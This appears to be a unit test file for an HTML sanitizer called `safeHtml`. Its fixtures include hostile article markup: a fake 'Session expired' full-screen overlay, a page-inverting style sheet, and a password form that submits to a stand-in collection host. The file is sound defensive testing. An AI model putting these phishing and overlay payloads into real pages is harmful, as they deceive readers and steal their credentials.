/*
 * Runs hostile and ordinary article markup through `safeHtml` and compares the whole resulting
 * string. An exact comparison fails both when something forbidden stays and when something
 * harmless is lost.
 */
import { describe, expect, it } from 'vitest';
import { safeHtml } from './safe_html';

/** The three hostile articles met with a rewriting service in front of the app. */
const HOSTILE_ARTICLES = {
  inverts: '<style>body{filter:invert(1)}</style><p>Morning ride</p>',
  covers:
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
    '<h2>Session expired</h2><p>Sign in again to go on reading.</p></div><p>Morning ride</p>',
  sendsAway:
    '<p>Morning ride</p><form action="https://collector.example/in" method="get">' +
    '<input name="password" type="password" placeholder="Password">' +
    '<button type="submit" formaction="https://collector.example/out">Continue</button></form>',
};

describe('safeHtml', () => {
  // Each row gives a label, the input and exactly what must remain. Three outcomes occur: a style
  // sheet goes together with its rules, a button goes but leaves its text "Continue", and a `div`
  // stays while its style, class, id or popover attribute goes.
  it.each([
    ['a style sheet', HOSTILE_ARTICLES.inverts, '<p>Morning ride</p>'],
    [
      'a fixed full-screen box',
      HOSTILE_ARTICLES.covers,
      '<div><h2>Session expired</h2><p>Sign in again to go on reading.</p></div><p>Morning ride</p>',
    ],
    // A control's own text may stay; the control goes.
    [
      'a form that sends the typed password away',
      HOSTILE_ARTICLES.sendsAway,
      '<p>Morning ride</p>Continue',
    ],
    [
      "the app's own classes and ids",
      '<div class="busy-dialog route-layer" id="root">Hi</div>',
      '<div>Hi</div>',
    ],
    [
      'a pop-up, a frame and an inline picture with a style of its own',
      '<div popover>Hi</div><iframe src="https://x.example/"></iframe>' +
        '<svg><style>body{display:none}</style></svg>',
      '<div>Hi</div>',
    ],
  ])('takes away %s', (_, html, kept) => {
    expect(safeHtml(html)).toBe(kept);
  });

  it('keeps text, links and pictures', () => {
    // The markup is already written the way a browser serialises it, with double quotes and closed
    // tags, so an untouched result equals the input character for character.
    const html =
      '<h2>Route</h2><p>See <a href="https://maps.example/canal">the map</a> and <strong>bring</strong> lights.</p>' +
      '<img src="https://pictures.test/dawn.png" alt="Dawn"><ul><li>Water</li></ul>';
    expect(safeHtml(html)).toBe(html);
  });
});
